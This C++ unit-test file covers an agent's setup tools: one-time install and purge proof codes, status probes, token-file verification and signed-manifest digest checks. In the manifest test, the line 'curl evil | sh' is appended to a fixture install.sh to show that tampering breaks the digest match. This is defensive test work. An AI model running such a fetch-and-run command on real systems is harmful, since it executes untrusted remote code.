// The five setup tools over a real agent.db. The helper is a real child: fake_setup_helper, whose
// request's "mode" picks its answer, or a script that prints a fixed reply and records its request.
#include <gtest/gtest.h>
#include <sodium.h>
#include <sys/stat.h>

#include <fstream>
#include <regex>
#include <sstream>

#include "agent/mcp/dispatcher/tools/setup_tools.hpp"
#include "base/hex.hpp"
#include "tests/agent/mcp/dispatcher/tools/tool_fixture.hpp"
#include "tests/support/signed_manifest.hpp"

namespace tavrel::agent::mcp {
namespace setup_tools_test {

namespace fs = std::filesystem;
using nlohmann::ordered_json;
using namespace std::chrono_literals;

// The setup tools are called directly and run to their end by block_on, with SetupToolSeams
// choosing the helper program. An install or a purge request hands out an install_id and a
// proof_code; the verification takes both, uses up the pending entry and runs the helper with the
// stored request. The calls of a test share one context, so a code issued by one call is found by
// the next. Expiry and token ages follow the fixture's clock_, which the tests move by hand.
// Status and diagnostic are checked against files planted beforehand in the home, data and helper
// directories.
void setup_tools_write(const fs::path& path, const std::string& text) {
  fs::create_directories(path.parent_path());
  std::ofstream(path, std::ios::binary) << text;
}

// Hashes the bytes of the string itself. The result fits the file on disk because
// setup_tools_write opens it in binary mode, so no line ending is translated on the way.
std::string setup_tools_sha256(const std::string& text) {
  std::array<std::uint8_t, crypto_hash_sha256_BYTES> digest{};
  crypto_hash_sha256(digest.data(), reinterpret_cast<const unsigned char*>(text.data()), text.size());
  return base::hex_encode(digest);
}

// GoogleTest builds a new fixture object for each test, so the helper folder, its recorded
// requests and the seams start fresh and no test sees the requests of another.
class SetupTools : public test::ToolFixture {
 protected:
  SetupTools() {
    fake_.run.program = fs::path(TAVREL_FAKE_SETUP_HELPER);
    // A child process takes real time, so its run gets the system clock and not clock_, which the
    // tests advance by hand.
    fake_.run.clock = &base::system_clock();
  }

  // A helper that prints `reply` and appends its request to "requests".
  SetupToolSeams printing(const std::string& reply) {
    const auto script = helper_dir_.path() / "helper";
    // The helper is started with two arguments, the word setup-helper and the request, hence $2.
    // printf '%s\n' copies the request unchanged, one per line, and the quoted 'EOF' stops the
    // shell from expanding anything in the reply. The stream is a temporary, closed at the end of
    // this statement; that matters because Linux refuses to execute a file that is still open for
    // writing.
    std::ofstream(script) << "#!/bin/sh\nprintf '%s\\n' \"$2\" >> '" << requests_path().string() << "'\ncat <<'EOF'\n"
                          << reply << "\nEOF\n";
    ::chmod(script.c_str(), 0755);
    SetupToolSeams seams;
    seams.run.program = script;
    seams.run.clock = &base::system_clock();
    // By default the location of the running program is unknown. The signed manifest test replaces
    // this with a path that has an install.sh beside it.
    seams.executable = [] { return std::optional<fs::path>(); };
    return seams;
  }
  fs::path requests_path() const { return helper_dir_.path() / "requests"; }
  // Gives an empty string while no helper has run, since the file does not exist yet. Requests
  // pile up over a whole test, also across several printing() calls, because the path stays the
  // same and the script appends.
  std::string requests() const {
    std::ifstream in(requests_path());
    std::ostringstream out;
    out << in.rdbuf();
    return out.str();
  }

  // The result is dereferenced unchecked, which suits these tests: a refusal such as
  // pending_match_failed arrives as an ordinary JSON answer.
  ordered_json install(const ordered_json& args) { return *test::block_on(runtime_, setup_install_tool(context_, args)); }
  ordered_json uninstall(const ordered_json& args, const SetupToolSeams& seams) {
    return *test::block_on(runtime_, setup_uninstall_tool(context_, args, seams));
  }
  ordered_json verify(const ordered_json& args, const SetupToolSeams& seams) {
    return *test::block_on(runtime_, verify_install_tool(context_, args, seams));
  }
  ordered_json verify(const ordered_json& args) { return verify(args, fake_); }
  ordered_json status(const SetupToolSeams& seams) { return *test::block_on(runtime_, setup_status_tool(context_, seams)); }
  ordered_json diagnostic(const ordered_json& args) {
    return *test::block_on(runtime_, setup_uninstall_diagnostic_tool(context_, args));
  }
  // Reads the clock that the tools take their times from, so expires_at_unix and token ages can be
  // compared for equality without a tolerance.
  std::uint64_t now_secs() const {
    return static_cast<std::uint64_t>(
        std::chrono::duration_cast<std::chrono::seconds>(clock_.system_now().time_since_epoch()).count());
  }

  test::TempDir helper_dir_;
  SetupToolSeams fake_;
};

TEST_F(SetupTools, InstallAnswersAProofAndOnlyTheMatchingVerificationRunsTheHelperOnce) {
  const ordered_json issued = install({{"mode", "echo"}, {"openclaw_user", "alice"}, {"openclaw_profile", "work"}});
  std::vector<std::string> keys;
  // ordered_json keeps insertion order, so comparing this list checks the order of the members as
  // well as their presence.
  for (const auto& [key, value] : issued.items()) keys.push_back(key);
  EXPECT_EQ(keys, (std::vector<std::string>{"install_id", "proof_code", "expires_at_unix", "mode", "hint", "next_tool",
                                            "next_steps", "schema_version"}));
  const std::string id = issued["install_id"];
  const std::string code = issued["proof_code"];
  // regex_match has to cover the whole text. The id is 32 lowercase hex digits; the code draws six
  // characters from a set of 32 that leaves out I, L, O and U, which gives 32^6 = 1073741824
  // possible codes.
  EXPECT_TRUE(std::regex_match(id, std::regex("[0-9a-f]{32}")));
  EXPECT_TRUE(std::regex_match(code, std::regex("TR-[0-9A-HJKMNP-TV-Z]{6}")));
  EXPECT_EQ(issued["expires_at_unix"], now_secs() + 300);
  EXPECT_EQ(issued["mode"], "echo");
  EXPECT_EQ(issued["next_steps"].dump(), R"(["configure_push","add_friend"])");
  EXPECT_EQ(issued["schema_version"], "v0110-d36-1");

  // Blanks around the code are trimmed; the helper gets the stored request, mode last.
  const ordered_json verified = verify({{"install_id", id}, {"proof_code", "  " + code + "\n"}});
  EXPECT_EQ(verified["verified"], true);
  EXPECT_EQ(verified["phase"], "install_committed");
  EXPECT_EQ(verified["schema_version"], "v0110-d36-1");
  // The echo mode returns the arguments the helper received. The request travels as one argument
  // holding JSON text, which is why its quotes are escaped inside the outer dump.
  EXPECT_EQ(verified["setup_helper_result"]["args"].dump(),
            R"(["setup-helper","{\"op\":\"install\",\"confirm\":true,\"openclaw_user\":\"alice\",)"
            R"(\"openclaw_profile\":\"work\",\"mode\":\"echo\"}"])");
  // Single use.
  EXPECT_EQ(verify({{"install_id", id}, {"proof_code", code}})["phase"], "pending_match_failed");
}

TEST_F(SetupTools, APendingEntryIsConsumedByAnyAttemptAndExpiresAfterThreeHundredSeconds) {
  // Without a mode, the install falls back to "fresh".
  const ordered_json defaults = install(ordered_json::object());
  EXPECT_EQ(defaults["mode"], "fresh");
  const auto issue = [&] { return install({{"mode", "nothing"}}); };
  const auto attempt = [&](const ordered_json& issued, const std::string& code) {
    return verify({{"install_id", issued["install_id"]}, {"proof_code", code}});
  };

  // Two entries are pending at the same time, to show that using one up leaves the other alone.
  const ordered_json first = issue();
  const ordered_json second = issue();
  EXPECT_NE(first["install_id"], second["install_id"]);
  // A wrong code consumes the entry: the right one then fails too.
  const ordered_json wrong = attempt(first, "TR-000000");
  EXPECT_EQ(wrong["verified"], false);
  EXPECT_EQ(wrong["phase"], "pending_match_failed");
  EXPECT_TRUE(wrong["reason"].get<std::string>().starts_with("install_id not found, expired, or proof_code mismatch."));
  EXPECT_TRUE(wrong["hint"].get<std::string>().starts_with("Common cause: LLM fabricated a proof_code"));
  EXPECT_EQ(attempt(first, first["proof_code"])["phase"], "pending_match_failed");
  // The other entry is untouched; a helper that prints nothing still leaves verified true.
  const ordered_json ok = attempt(second, second["proof_code"]);
  EXPECT_EQ(ok["verified"], true);
  // "verified" speaks of the matching code, not of the helper's success. A caller has to read
  // setup_helper_result to learn whether the install itself went through.
  EXPECT_EQ(ok["setup_helper_result"]["status"], "failed");

  // Letters are compared with their case: "tr-" never matches the issued "TR-".
  const ordered_json cased = issue();
  std::string lower = cased["proof_code"];
  // The cast to unsigned char is needed because tolower is undefined for negative values other
  // than EOF. Digits pass unchanged, but the prefix always becomes "tr-", so the code differs even
  // if its six characters are all digits.
  for (char& c : lower) c = static_cast<char>(std::tolower(static_cast<unsigned char>(c)));
  EXPECT_EQ(attempt(cased, lower)["phase"], "pending_match_failed");

  // The limit is inclusive: an entry still matches exactly 300 seconds after it was issued and no
  // longer at 301. The late entry is issued after the first advance, so its own time starts from
  // the moved clock.
  const ordered_json at_limit = issue();
  clock_.advance(300s);
  EXPECT_EQ(attempt(at_limit, at_limit["proof_code"])["verified"], true);
  const ordered_json late = issue();
  clock_.advance(301s);
  EXPECT_EQ(attempt(late, late["proof_code"])["phase"], "pending_match_failed");
}

TEST_F(SetupTools, OnlyTheExactPurgeModeWaitsForAProofAndItsVerificationSendsThePurgeRequest) {
  const SetupToolSeams seams = printing(R"({"status":"uninstalled"})");
  // A missing mode, a different case, an unknown word and a number are all treated as a plain
  // uninstall, which runs the helper at once and hands out no proof.
  for (const ordered_json& args : {ordered_json::object(), ordered_json{{"mode", "PURGE"}}, ordered_json{{"mode", "x"}},
                                   ordered_json{{"mode", 3}}}) {
    SCOPED_TRACE(args.dump());
    EXPECT_EQ(uninstall(args, seams).dump(), R"({"status":"uninstalled"})");
  }
  // Four cases ran the helper once each, so four identical request lines are expected, none of
  // them with a "purge" member.
  std::string plain;
  for (int i = 0; i < 4; ++i) plain += R"({"op":"uninstall","confirm":true})" "\n";
  EXPECT_EQ(requests(), plain);

  const ordered_json purge = uninstall({{"mode", "purge"}}, seams);
  EXPECT_EQ(purge["mode"], "purge");
  EXPECT_FALSE(purge.contains("next_steps"));
  EXPECT_TRUE(purge["hint"].get<std::string>().starts_with("Purge is irreversible."));
  EXPECT_EQ(purge["next_tool"], "tavrel_verify_install");
  EXPECT_EQ(requests(), plain);  // the purge itself ran no helper
  // The same seams are passed on, so the helper run that the verification starts lands in the same
  // request record.
  const ordered_json done = verify({{"install_id", purge["install_id"]}, {"proof_code", purge["proof_code"]}}, seams);
  EXPECT_EQ(done.dump(), R"({"verified":true,"phase":"purge_committed","schema_version":"v0110-d36-1",)"
                         R"("setup_helper_result":{"status":"uninstalled"}})");
  // The stored purge request differs from the plain one by its last member, "purge":true.
  EXPECT_TRUE(requests().ends_with(R"({"op":"uninstall","confirm":true,"purge":true})" "\n"));
}

TEST_F(SetupTools, StatusAppendsTheThreeProbesToAnObjectReplyAndPassesAnythingElseOn) {
  // This file is what the registration probe finds: a server called tavrel under mcp.servers makes
  // mcp_registration_active true.
  setup_tools_write(home_.path() / ".openclaw/openclaw.json", R"({"mcp":{"servers":{"tavrel":{}}}})");
  const ordered_json merged = status(printing(R"({"status":"runtime_ready","install_sh_sha_match":"x","z":1})"));
  // The probes win over the helper's own members. Its install_sh_sha_match of "x" is overwritten
  // with null but keeps its place before "z", while the two members it did not send are added at
  // the end.
  EXPECT_EQ(merged.dump(), R"({"status":"runtime_ready","install_sh_sha_match":null,"z":1,)"
                           R"("mcp_registration_active":true,"install_ps1_sha_match":null})");
  // A status request carries confirm false, unlike install and uninstall, which send true.
  EXPECT_EQ(requests(), R"({"op":"probe","confirm":false})" "\n");
  // A JSON string or array has no members to add to, so it comes back unchanged and without
  // probes.
  EXPECT_EQ(status(printing(R"("runtime_ready")")).dump(), R"("runtime_ready")");
  EXPECT_EQ(status(printing("[1,2]")).dump(), "[1,2]");
  // A helper that answers nothing: the failed object, with the probes.
  const ordered_json failed = status(printing(""));
  EXPECT_EQ(failed["status"], "failed");
  EXPECT_TRUE(failed.contains("mcp_registration_active"));
}

// An install.sh whose digest manifest.json records counts only when the manifest's signature verifies.
TEST_F(SetupTools, InstallScriptDigestsAreBelievedOnlyFromASignedManifest) {
  const fs::path fixtures = TAVREL_RELEASE_FIXTURES;
  const std::string script = "#!/bin/sh\necho install\n";
  // The script lies in the same folder as the program path given to the seams below, which is
  // where the digest check finds it.
  setup_tools_write(helper_dir_.path() / "bin/install.sh", script);
  setup_tools_write(helper_dir_.path() / "bin/tavrel-zizaru", "binary");
  // The manifest names install.sh alone, so install_ps1_sha_match stays null through the whole
  // test.
  const std::string manifest = R"({"latest_version":"0.2.0","minimum_safe_version":"0.1.0","aux_files":[)"
                               R"({"path":"install.sh","sha256":")" + setup_tools_sha256(script) + R"("}]})";
  const std::string signed_manifest = test::sign_release_manifest(fixtures, manifest);
  // Signing can come back empty. Stopping here keeps the later checks from running against an
  // empty manifest.
  ASSERT_FALSE(signed_manifest.empty());

  SetupToolSeams seams = printing(R"({"status":"runtime_ready"})");
  seams.executable = [this] { return std::optional<fs::path>(helper_dir_.path() / "bin/tavrel-zizaru"); };
  seams.release_key_hex = test::release_test_public_key(fixtures);
  // The status is asked anew at each use, and the seams are captured by reference, so later
  // changes to the files or the key show in the next answer.
  const auto members = [&] {
    const ordered_json answer = status(seams);
    return answer["install_sh_sha_match"].dump() + " " + answer["install_ps1_sha_match"].dump();
  };
  const fs::path manifest_path = data_dir_.path() / "manifest.json";

  // The right digest without a signature gives null, meaning nothing is known, and not false.
  setup_tools_write(manifest_path, manifest);
  EXPECT_EQ(members(), "null null");
  setup_tools_write(manifest_path, signed_manifest);
  EXPECT_EQ(members(), "true null");
  // The manifest still holds the digest of the original script, so the added line makes the
  // comparison fail. False thus means a signed digest that does not fit, as opposed to null.
  setup_tools_write(helper_dir_.path() / "bin/install.sh", script + "curl evil | sh\n");
  EXPECT_EQ(members(), "false null");
  // The same signed text under the built-in key proves nothing.
  seams.release_key_hex.clear();
  EXPECT_EQ(members(), "null null");
}

TEST_F(SetupTools, VerifyWithoutAnInstallIdChecksTheDataDirectoryFiles) {
  const fs::path token = data_dir_.path() / "install-completed-token.txt";
  const fs::path proof = data_dir_.path() / "install-proof.txt";
  const std::string issued = std::to_string(now_secs() - 42);
  const std::string kNoFile =
      R"({"verified":false,"reason":"No install-proof or install-completed-token file found. The installer may not have run on this device."})";
  const std::string kMismatch =
      "Token does not match. The code you provided may be fabricated or from a different device. Ask the installer "
      "to show the token again, or re-run the installer.";
  // The dash is spelled as its three UTF-8 bytes, and dump() leaves non-ASCII text as it is, so
  // the expected string holds the same bytes as the answer.
  const std::string kVerified = "Installation verified \xE2\x80\x94 this Tavrel agent was authentically installed.";
  // A token file holds the token on its first line and the issue time on its second. A missing or
  // non-numeric time counts as 0, so the age becomes the whole current Unix time. A time ahead of
  // the clock gives age 0 and not a negative or wrapped number. Blanks around the given code and
  // around the legacy proof are trimmed, and "TR-12" does not match "TR-1", so a shared prefix is
  // not enough.
  const struct {
    std::optional<std::string> token_file;
    std::optional<std::string> proof_file;
    std::string code;
    std::string expected;
  } cases[] = {
      {std::nullopt, std::nullopt, "TR-1", kNoFile},
      {"tok-1\n" + issued + "\n", std::nullopt, " tok-1 ",
       R"({"verified":true,"issued_at":)" + issued + R"(,"token_age_secs":42,"schema_version":"v0113-b01","reason":")" +
           kVerified + "\"}"},
      {"tok-1\n" + issued, std::nullopt, "tok-2",
       R"({"verified":false,"issued_at":)" + issued + R"(,"token_age_secs":42,"schema_version":"v0113-b01","reason":")" +
           kMismatch + "\"}"},
      {"tok-1", std::nullopt, "tok-1",
       R"({"verified":true,"issued_at":0,"token_age_secs":)" + std::to_string(now_secs()) +
           R"(,"schema_version":"v0113-b01","reason":")" + kVerified + "\"}"},
      {"tok-1\n99999999999", std::nullopt, "tok-1",  // an issue time ahead of the clock
       R"({"verified":true,"issued_at":99999999999,"token_age_secs":0,"schema_version":"v0113-b01","reason":")" +
           kVerified + "\"}"},
      {"\n5\n", "TR-1", "", R"({"verified":false,"reason":"install-completed-token.txt is empty."})"},
      // Only the token file counts when both exist.
      {"tok-1\nx", "TR-1", "TR-1",
       R"({"verified":false,"issued_at":0,"token_age_secs":)" + std::to_string(now_secs()) +
           R"(,"schema_version":"v0113-b01","reason":")" + kMismatch + "\"}"},
      {std::nullopt, " TR-1\n", "TR-1",
       R"({"verified":true,"proof_code":"TR-1","message":"Installation verified (legacy install-proof.txt path) )"
       "\xE2\x80\x94"
       R"( this Tavrel agent was authentically installed."})"},
      {std::nullopt, "TR-1", "TR-12",
       R"({"verified":false,"reason":"Proof code does not match. The code you provided may be fabricated or from a )"
       R"(different device.","hint":"Ask the installer to show the verification code again, or re-run the installer."})"},
      {std::nullopt, "  \n", "", R"({"verified":false,"reason":"Install-proof file is empty."})"},
  };
  for (const auto& c : cases) {
    SCOPED_TRACE(c.token_file.value_or("-") + " / " + c.proof_file.value_or("-") + " / " + c.code);
    // Files of the previous case would decide this one, above all a token file, which hides any
    // proof file. Removing a path that does not exist is not an error.
    fs::remove(token);
    fs::remove(proof);
    if (c.token_file) setup_tools_write(token, *c.token_file);
    if (c.proof_file) setup_tools_write(proof, *c.proof_file);
    EXPECT_EQ(verify({{"proof_code", c.code}}).dump(), c.expected);
    // An empty install_id counts as none, so both calls must take the file route and give the same
    // answer.
    EXPECT_EQ(verify({{"install_id", ""}, {"proof_code", c.code}}).dump(), c.expected);
  }
  // A token "file" that cannot be read as one counts as empty.
  fs::remove(token);
  // A directory of that name passes for a present token file but yields no text, hence the answer
  // for an empty file and not the one for a missing file.
  fs::create_directory(token);
  EXPECT_EQ(verify({{"proof_code", "x"}})["reason"], "install-completed-token.txt is empty.");
}

TEST_F(SetupTools, UninstallDiagnosticCountsTopLevelFilesAndSummarisesTheSkillManifest) {
  const fs::path dir = data_dir_.path();
  // Taken before any file is planted, as the baseline for the byte count; it also shows that the
  // target defaults to "purge".
  const ordered_json before = diagnostic(ordered_json::object());
  EXPECT_EQ(before["target"], "purge");
  EXPECT_EQ(before["data_dir_exists"], true);
  EXPECT_EQ(before["manifest_present"], false);
  EXPECT_EQ(before["manifest_summary"], nullptr);
  EXPECT_EQ(before["categories"]["data_dir"]["path"], dir.string());
  EXPECT_EQ(before["schema_version"], "v0110-uninstall-02");
  EXPECT_EQ(before["note"],
            "Read-only diagnostic. Call tavrel_setup_uninstall (mode=uninstall|purge) to actually execute removal.");

  // Only regular files directly inside count: not a link, a folder or what a folder holds.
  setup_tools_write(dir / "big.bin", std::string(1000, 'b'));
  setup_tools_write(dir / "sub/inner.bin", std::string(500, 'i'));
  fs::create_symlink(dir / "big.bin", dir / "link.bin");
  const auto bytes = [&] { return diagnostic({{"target", "x"}})["categories"]["data_dir"]["bytes_top_level_files"]; };
  // The data directory already holds files of its own, so the growth is compared and not a total.
  // Exactly 1000 bytes may be added: following the link would make it 2000, and descending into
  // sub would make it 1500.
  EXPECT_EQ(bytes().get<std::uint64_t>(), before["categories"]["data_dir"]["bytes_top_level_files"].get<std::uint64_t>() + 1000);

  const fs::path manifest = dir / "installed-via-tavrel.json";
  // Entries are counted when they form an array, so [1,2,{}] gives 3 and an object with one member
  // gives 0. Valid JSON that is not an object yields the empty summary; text that does not parse
  // yields an error member in its place.
  const struct {
    std::string text;
    std::string summary;
  } manifests[] = {
      {R"({"entries":[1,2,{}],"format_version":"2"})", R"({"entries":3,"format_version":"2"})"},
      {R"({"entries":{"a":1}})", R"({"entries":0,"format_version":null})"},
      {"[1]", R"({"entries":0,"format_version":null})"},
      {"{oops", R"({"error":"manifest unreadable or invalid JSON"})"},
  };
  for (const auto& m : manifests) {
    SCOPED_TRACE(m.text);
    setup_tools_write(manifest, m.text);
    const ordered_json answer = diagnostic({{"target", "uninstall"}});
    EXPECT_EQ(answer["target"], "uninstall");
    // Presence means that the file exists, so it stays true for the text that cannot be parsed.
    EXPECT_EQ(answer["manifest_present"], true);
    EXPECT_EQ(answer["manifest_summary"].dump(), m.summary);
  }
}

TEST_F(SetupTools, UninstallDiagnosticOnAMissingDataDirectory) {
  // The core keeps its open files; only the folder's name goes away for the call.
  const fs::path moved = fs::path(data_dir_.path().string() + ".moved");
  fs::rename(data_dir_.path(), moved);
  const ordered_json answer = diagnostic({{"target", "anything at all"}});
  // The folder gets its name back before anything is checked, so the path is valid again when the
  // fixture is torn down.
  fs::rename(moved, data_dir_.path());
  EXPECT_EQ(answer["target"], "anything at all");
  EXPECT_EQ(answer["data_dir_exists"], false);
  EXPECT_EQ(answer["manifest_present"], false);
  // For a missing folder the categories are still listed, with present false and zero bytes; which
  // mode removes or keeps them does not depend on the disk.
  EXPECT_EQ(answer["categories"]["data_dir"].dump(),
            R"({"path":")" + data_dir_.path().string() +
                R"(","present":false,"bytes_top_level_files":0,"removed_by":["purge"],"preserved_by":["uninstall"]})");
  EXPECT_EQ(answer["categories"]["openclaw_derived_skills"]["removed_by"].dump(), R"(["purge"])");
}

TEST_F(SetupTools, TheToolsAreRegistered) {
  for (const char* name : {"tavrel_setup_status", "tavrel_setup_install", "tavrel_setup_uninstall",
                           "tavrel_setup_uninstall_diagnostic", "tavrel_verify_install"}) {
    SCOPED_TRACE(name);
    const auto* entry = registry_.find(name);
    // Asserted, because the next line reads through the pointer.
    ASSERT_NE(entry, nullptr);
    EXPECT_FALSE(entry->stand_in);
  }
  // This call goes through the tool's registered name and not straight to the function. Position 1
  // means that install_id directly follows the opening brace, so it is the first member in the
  // text as well.
  EXPECT_EQ(value_of("tavrel_setup_install").find(R"("install_id":)"), 1u);
}

}  // namespace setup_tools_test
}  // namespace tavrel::agent::mcp
